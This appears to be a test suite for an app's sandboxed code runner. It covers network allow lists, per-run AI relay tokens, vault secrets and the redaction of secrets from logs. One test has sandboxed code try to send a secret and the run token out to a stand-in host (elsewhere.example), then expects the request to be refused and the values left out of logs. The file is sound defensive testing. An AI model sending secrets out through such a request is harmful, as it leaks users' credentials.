import { previewManifest, registerMovesHandlers } from '../../../main/ipc/handlers/movesHandlers.js';
import { registerSandboxBridge, SANDBOX_MESSAGES } from '../../../main/moves/sandboxBridge.js';
import { saveAiConfig } from '../../../main/lib/ai/aiConfigStore.js';
import { AI_RELAY_MESSAGES } from '../../../main/moves/moveAiRelay.js';
import { performMoveFetch } from '../../../main/moves/moveFetch.js';
import { savePublishStorageConfig } from '../../../main/moves/publishStorage.js';
import { clearModelCache } from '../../../src/lib/openrouter-models.js';
import { FolderRepository } from '../../../src/helpers/FolderHelper.js';
import { FileItemRepository } from '../../../src/helpers/ItemHelper.js';
import { startFakeProvider } from '../../support/ai/fakeProvider.js';
import { FakeSandboxWindow } from '../../support/moves/fakeSandboxWindow.js';
import { startRecordingServer, type RecordingServer } from '../../support/moves/recordingServer.js';
import { useTestLibrary } from '../../support/moves/useLibrary.js';
import { useTempCredentialStore } from '../../support/tempCredentialStore.js';

const manifest = (permissions: Record<string, unknown> = {}, extra: Record<string, unknown> = {}) => ({
  version: 1,
  runtime: { target: 'browser', timeoutMs: 4_000 },
  permissions,
  ...extra,
});

describe('move runs through the handlers and a window’s sandbox', () => {
  const library = useTestLibrary();
  useTempCredentialStore();
  let window: FakeSandboxWindow;
  // The provider endpoint of runs that do not talk to it: it only lists no models.
  let quiet: RecordingServer;
  beforeAll(async () => {
    registerSandboxBridge();
    registerMovesHandlers();
    quiet = await startRecordingServer((_req, res) => {
      res.writeHead(200, { 'content-type': 'application/json' });
      res.end('{"data":[]}');
    });
  });
  afterAll(() => quiet.close());
  beforeEach(async () => {
    window = new FakeSandboxWindow();
    await window.ready();
  });
  afterEach(() => window.close());

  const collectionWith = async (names: string[]) => {
    const collectionId = await library().createCollection();
    const folderId = await new FolderRepository().createFolderWithCollection(collectionId, { type: 'Shelf' }, library().userId);
    for (const name of names) {
      await new FileItemRepository().addItem({ folderId, fileName: name, s3Key: library().newKey(name), type: 'text/plain' }, library().userId);
    }
    return collectionId;
  };
  const create = async (collectionId: string, code: string, permissions: Record<string, unknown> = {}, extra: Record<string, unknown> = {}) =>
    (await window.call('moves:create', { collectionId, name: 'Counter', description: 'Counts', output: { type: 'code', config: { code } }, manifest: manifest(permissions, extra) })).id as string;

  it('sends the normalised code, context and time-out, and answers with the sandbox’s result', async () => {
    const collectionId = await collectionWith(['a.txt', 'b.txt', 'c.txt']);
    const id = await create(collectionId, 'return context.items.filter((item) => item.type === "IMAGE").length');
    const run = window.call('moves:execute', { id, collectionId, contextConfig: { maxItems: 1 }, runId: 'r1', userId: 'somebody-else' });
    const message = await window.next();
    expect(message.code).toBe('return context.items.filter((item) => item.kind === "image").length');
    expect(message).toMatchObject({ timeoutMs: 4_000, moveName: 'Counter', publishAccess: false, stageOutputs: false, cameraAccess: false });
    expect(message).not.toHaveProperty('networkAllow');
    expect((message.context as { items: unknown[]; totalItems: number }).items).toHaveLength(1);
    await window.answer(message.executionId, { stdout: 'counted', stderr: 'note', results: [{ type: 'text', data: '0' }] });
    const result = await run;
    expect(result).toEqual({
      status: 'success',
      outputType: 'executed',
      data: {
        results: [{ type: 'text', data: '0' }],
        stdout: 'counted',
        stderr:
          '[sorvane] this move was given 1 of 3 items in scope. The oldest 2 were left out. Pick items in the run sheet to choose which ones it sees.\nnote',
        exitCode: 0,
        name: 'Counter',
        description: 'Counts',
        resolvedContextItems: [expect.objectContaining({ fileName: expect.any(String) })],
        context: { itemsGiven: 1, itemsOmitted: 2, itemsWithoutBytes: [] },
      },
    });
  });

  it('credits no items to a move that only counts them, and passes the sandbox’s failure on', async () => {
    const collectionId = await collectionWith(['a.txt']);
    const id = await create(collectionId, 'return context.totalItems');
    const run = window.call('moves:execute', { id, collectionId });
    const message = await window.next();
    expect((message.context as { items: unknown[] }).items).toHaveLength(1);
    await window.call('sandbox:result-signal', { executionId: message.executionId, status: 'error', stderr: 'boom', exitCode: 2 });
    expect(await run).toMatchObject({
      status: 'error',
      outputType: 'executed',
      error: 'Sandbox execution failed',
      data: { stderr: 'boom', exitCode: 2, resolvedContextItems: [] },
    });
  });

  it('widens a manifest’s allow list by the publish bucket and the AI relay, never a move without a list, and logs no secret', async () => {
    const collectionId = await collectionWith([]);
    const realKey = 'sk-or-real-key-that-must-stay-home';
    saveAiConfig({ provider: 'openrouter', apiKey: realKey, baseURL: `${quiet.origin}/api/v1` });
    savePublishStorageConfig({ endpoint: 'https://s3.example.com', bucket: 'b', accessKeyId: 'id', secretAccessKey: 'sec', publicBaseUrl: 'https://cdn.example.com/b' });
    const code = 'await fetch(variables.SORVANE_AI_BASE_URL); __publish(x); return variables.GLOBAL_TOKEN';
    const listed = await create(collectionId, code, { aiAccess: true, publishAccess: true, network: { allow: ['api.example.com'] }, secrets: ['GLOBAL_TOKEN'] });
    const unlisted = await create(collectionId, code, { aiAccess: true, publishAccess: true, secrets: ['GLOBAL_TOKEN'] });
    const logged = vi.spyOn(console, 'debug');
    try {
      const run = window.call('moves:execute', { id: listed, collectionId, globalVarValues: { GLOBAL_TOKEN: 'token-value-secret' } });
      const message = await window.next();
      expect(message.networkAllow).toEqual(['api.example.com', 'cdn.example.com', 'ai-relay.invalid']);
      expect(message.variables.GLOBAL_TOKEN).toBe('token-value-secret');
      const runToken = message.variables.SORVANE_AI_API_KEY!;
      expect(runToken).toMatch(/^sorvane-run-/);
      expect(JSON.stringify(message)).not.toContain(realKey);
      await window.answer(message.executionId);
      expect((await run).status).toBe('success');
      // Once the run has ended its token reaches nothing, through its window or otherwise.
      const late = { url: 'https://ai-relay.invalid/default/v1/chat/completions', options: { method: 'POST', headers: { authorization: `Bearer ${runToken}` } } };
      expect(await window.call('sandbox:fetch', { executionId: message.executionId, ...late })).toEqual({ error: SANDBOX_MESSAGES.noSuchExecution });
      expect(await performMoveFetch(late)).toEqual({ error: AI_RELAY_MESSAGES.noAiAccess });

      const second = window.call('moves:execute', { id: unlisted, collectionId, globalVarValues: { GLOBAL_TOKEN: 'token-value-secret' } });
      const plain = await window.next();
      expect(plain).not.toHaveProperty('networkAllow');
      await window.answer(plain.executionId);
      await second;

      const text = JSON.stringify(logged.mock.calls);
      expect(text).toContain('[MoveRuntime] execute sandbox');
      expect(text).toContain('SORVANE_AI_PROVIDER');
      for (const secret of ['token-value-secret', runToken, realKey, 'GLOBAL_TOKEN']) expect(text).not.toContain(secret);
    } finally {
      logged.mockRestore();
    }
  });

  it('answers a relay token only for the run that owns it, and keeps the relay from a run without AI access', async () => {
    const provider = await startRecordingServer((_req, res) => {
      res.writeHead(200, { 'content-type': 'application/json' });
      res.end('{"choices":[{"message":{"content":"hi"}}]}');
    });
    try {
      const collectionId = await collectionWith([]);
      saveAiConfig({ provider: 'custom', apiKey: 'sk-custom-real-key', baseURL: `${provider.origin}/v1`, defaultModels: { chat: 'm' } });
      const code = 'return variables.SORVANE_AI_CHAT_MODEL';
      const withAi = await create(collectionId, code, { aiAccess: true });
      const withoutAi = await create(collectionId, 'return 1', { network: { allow: ['ai-relay.invalid'] } });
      const runs = [
        window.call('moves:execute', { id: withAi, collectionId }),
        window.call('moves:execute', { id: withoutAi, collectionId }),
        window.call('moves:execute', { id: withAi, collectionId }),
      ];
      const sent = [await window.next(), await window.next(), await window.next()];
      const [a, c] = sent.filter((message) => message.variables.SORVANE_AI_API_KEY);
      const b = sent.find((message) => !message.variables.SORVANE_AI_API_KEY)!;
      expect([a, b, c].map((message) => message?.networkAllow ?? null)).toEqual([null, ['ai-relay.invalid'], null]);
      const chat = (executionId: string, token: string) =>
        window.call('sandbox:fetch', {
          executionId,
          url: `${a!.variables.SORVANE_AI_BASE_URL}/chat/completions`,
          options: { method: 'POST', headers: { authorization: `Bearer ${token}` }, body: '{}' },
        });
      const tokenA = a!.variables.SORVANE_AI_API_KEY!;
      expect(await chat(b.executionId, tokenA)).toEqual({ error: AI_RELAY_MESSAGES.noAiAccess });
      expect(await chat(c!.executionId, tokenA)).toMatchObject({ status: 401 });
      expect(await chat(a!.executionId, tokenA)).toMatchObject({ ok: true, body: '{"choices":[{"message":{"content":"hi"}}]}' });
      expect(provider.seen.filter((seen) => seen.url === '/v1/chat/completions').map((seen) => seen.headers.authorization)).toEqual(['Bearer sk-custom-real-key']);
      for (const message of sent) await window.answer(message.executionId);
      await Promise.all(runs);
    } finally {
      await provider.close();
    }
  });

  it('logs a run’s failure and its refused fetches without the secrets it was given', async () => {
    const collectionId = await collectionWith([]);
    const storedKey = 'sk-or-stored-key-never-logged';
    saveAiConfig({ provider: 'openrouter', apiKey: storedKey, baseURL: `${quiet.origin}/api/v1` });
    const secret = 'vault-secret-7f3a9c';
    const id = await create(collectionId, 'return variables.GLOBAL_CHANNEL + variables.SORVANE_AI_CHAT_MODEL', {
      aiAccess: true,
      secrets: ['GLOBAL_CHANNEL'],
      network: { allow: ['api.example.com'] },
    });
    const logged = vi.spyOn(console, 'debug');
    const warned = vi.spyOn(console, 'warn');
    try {
      const run = window.call('moves:execute', { id, collectionId, globalVarValues: { GLOBAL_CHANNEL: secret } });
      const message = await window.next();
      const token = message.variables.SORVANE_AI_API_KEY!;
      const refused = await window.call('sandbox:fetch', { executionId: message.executionId, url: `https://elsewhere.example/bot${secret}/send?key=${token}` });
      expect(refused).toEqual({ error: expect.stringContaining('is not in the move') });
      const refusedHost = await window.call('sandbox:fetch', { executionId: message.executionId, url: `https://${secret}.example/` });
      expect(refusedHost).toEqual({ error: expect.stringContaining(`${secret}.example is not in the move`) });
      const failure = `fetch of https://elsewhere.example/bot${secret}/send?sig=abc failed; ${storedKey}; ${token}`;
      await window.call('sandbox:result-signal', { executionId: message.executionId, status: 'error', error: failure, stderr: `Error: ${failure}`, exitCode: 1 });
      expect(await run).toMatchObject({ status: 'error', error: failure });
      const text = JSON.stringify([logged.mock.calls, warned.mock.calls]);
      expect(text).toContain('[MoveRuntime] sandbox result');
      expect(text).toContain('[MoveSandbox] fetch blocked');
      expect(text).toContain('botredacted/send');
      for (const leaked of [secret, storedKey, token, 'sig=abc']) expect(text).not.toContain(leaked);
    } finally {
      logged.mockRestore();
      warned.mockRestore();
    }
  });

  it('fetches declared secrets from the key vault before the AI requirement check', async () => {
    const collectionId = await collectionWith([]);
    saveAiConfig({ provider: 'ollama', apiKey: '' });
    const id = await create(collectionId, 'return variables.GLOBAL_TOKEN', { secrets: ['GLOBAL_TOKEN'] }, {
      requirements: { ai: [{ capability: 'chat', requiredSecrets: ['GLOBAL_TOKEN'] }] },
    });
    const run = window.call('moves:execute', { id, collectionId });
    const { requestId, names } = await window.next<{ requestId: string; names: string[] }>('sandbox:resolve-globals');
    expect(names).toEqual(['GLOBAL_TOKEN']);
    await window.call('sandbox:globals-signal', { requestId, values: { GLOBAL_TOKEN: 'from-vault', GLOBAL_OTHER: 'not declared' } });
    const message = await window.next();
    expect(message.variables).toMatchObject({ GLOBAL_TOKEN: 'from-vault' });
    expect(message.variables).not.toHaveProperty('GLOBAL_OTHER');
    await window.answer(message.executionId);
    expect((await run).status).toBe('success');

    // Without the vault's answer the requirement is not met, and nothing is sent to run.
    const refused = window.call('moves:execute', { id, collectionId });
    const asked = await window.next<{ requestId: string }>('sandbox:resolve-globals');
    await window.call('sandbox:globals-signal', { requestId: asked.requestId, values: {} });
    expect(await refused).toMatchObject({ status: 'error', outputType: 'code', error: expect.stringContaining('Missing required secrets: GLOBAL_TOKEN') });
    expect(window.sent.filter((entry) => entry.channel === 'sandbox:execute')).toHaveLength(1);
  });

  it('refuses a move whose exact model the provider does not offer, before anything is sent', async () => {
    const provider = await startFakeProvider();
    try {
      clearModelCache();
      provider.models = [{ id: 'other-model' }];
      saveAiConfig({ provider: 'custom', baseURL: provider.baseURL, apiKey: 'sk-test' });
      const collectionId = await collectionWith([]);
      const id = await create(collectionId, 'return 1', {}, { requirements: { ai: [{ capability: 'chat', mode: 'exact', model: 'gpt-special' }] } });
      expect(await window.call('moves:execute', { id, collectionId })).toEqual({
        status: 'error',
        outputType: 'code',
        error: 'Move requirements not satisfied. ai:chat: your chat provider does not offer "gpt-special", which this move requires',
        data: { requirementCheck: { capable: false, capabilities: { 'ai:chat': expect.objectContaining({ required: true, status: 'missing' }) } } },
      });
      expect(window.sent).toEqual([]);

      // Once the catalogue lists the model, the same move runs.
      clearModelCache();
      provider.models = [{ id: 'other-model' }, { id: 'gpt-special' }];
      const run = window.call('moves:execute', { id, collectionId });
      const message = await window.next();
      await window.answer(message.executionId);
      expect((await run).status).toBe('success');
    } finally {
      clearModelCache();
      await provider.stop();
    }
  });

  it('refuses what cannot run before anything is sent', async () => {
    const collectionId = await collectionWith([]);
    const step = await create(collectionId, 'return 1');
    const { id: chain } = await window.call('moves:create', {
      collectionId,
      name: 'Chain',
      output: { type: 'code', config: { kind: 'chain', steps: [{ moveId: step }, { moveId: step }, { moveId: step }] } },
      manifest: manifest({ secrets: ['GLOBAL_X'] }),
    });
    expect(await window.call('moves:execute', { id: chain, collectionId })).toMatchObject({ status: 'error', error: expect.stringContaining('This is a chain of 3 moves') });
    expect(await window.call('moves:execute', { id: 'missing', collectionId })).toEqual({ status: 'error', error: 'Move not found' });
    expect(await window.call('code:preview', { code: '   ', collectionId })).toEqual({
      status: 'error',
      outputType: 'code',
      error: 'No code found in this move. Please edit the move to add code.',
    });
    expect(await window.call('code:preview', { code: 'return 1', collectionId, manifest: { version: 1, runtime: { target: 'moon' } } })).toEqual({
      status: 'error',
      error: expect.stringMatching(/^Invalid manifest: /),
    });
    const foreign = await library().createCollection({ ownerId: 'someone-else' });
    expect(await window.call('code:preview', { code: 'return 1', collectionId: foreign })).toMatchObject({ status: 'error', error: 'Collection not found' });
    expect(window.sent).toEqual([]);
  });

  it('previews code with the permissions it plainly uses and its GLOBAL_ inputs as secrets', async () => {
    const collectionId = await collectionWith([]);
    const preview = window.call('code:preview', {
      code: '__publish(await __camera.capture()); return variables.GLOBAL_KEY',
      collectionId,
      dynamicVariables: [{ id: '1', name: 'GLOBAL_KEY', type: 'secret' }],
      globalVarValues: { GLOBAL_KEY: 'k', GLOBAL_UNDECLARED: 'u' },
    });
    const message = await window.next();
    expect(message).toMatchObject({ publishAccess: true, cameraAccess: true, moveName: 'Preview', variables: { GLOBAL_KEY: 'k' } });
    expect(message.variables).not.toHaveProperty('GLOBAL_UNDECLARED');
    // A preview has no run id, so it cannot be stopped.
    expect(await window.call('sandbox:cancel', { runId: '' })).toBe(false);
    await window.answer(message.executionId, { stdout: 'previewed' });
    expect(await preview).toMatchObject({ status: 'success', data: { stdout: 'previewed', name: 'Preview' } });
  });

  it.each([
    ['return variables.SORVANE_AI_CHAT_MODEL', true],
    ['const m = variables.SORVANE_AI_X_1', true],
    ['return myvariables.SORVANE_AI_X', false],
    ['return my_variables.SORVANE_AI_X', false],
    ['return variables.SORVANE_AI_', false],
    ['return variables.OTHER', false],
  ])('grants a preview of %s AI access: %s', (code, granted) => {
    const manifest = previewManifest({}, code, []);
    expect('error' in manifest ? manifest : manifest.permissions.aiAccess === true).toBe(granted);
  });

  it('answers a run while no window is ready with the sandbox sentence', async () => {
    window.close();
    const collectionId = await collectionWith([]);
    const id = await create(collectionId, 'return 1');
    expect(await window.call('moves:execute', { id, collectionId })).toMatchObject({ status: 'error', outputType: 'executed', error: SANDBOX_MESSAGES.unavailable });
  });
});
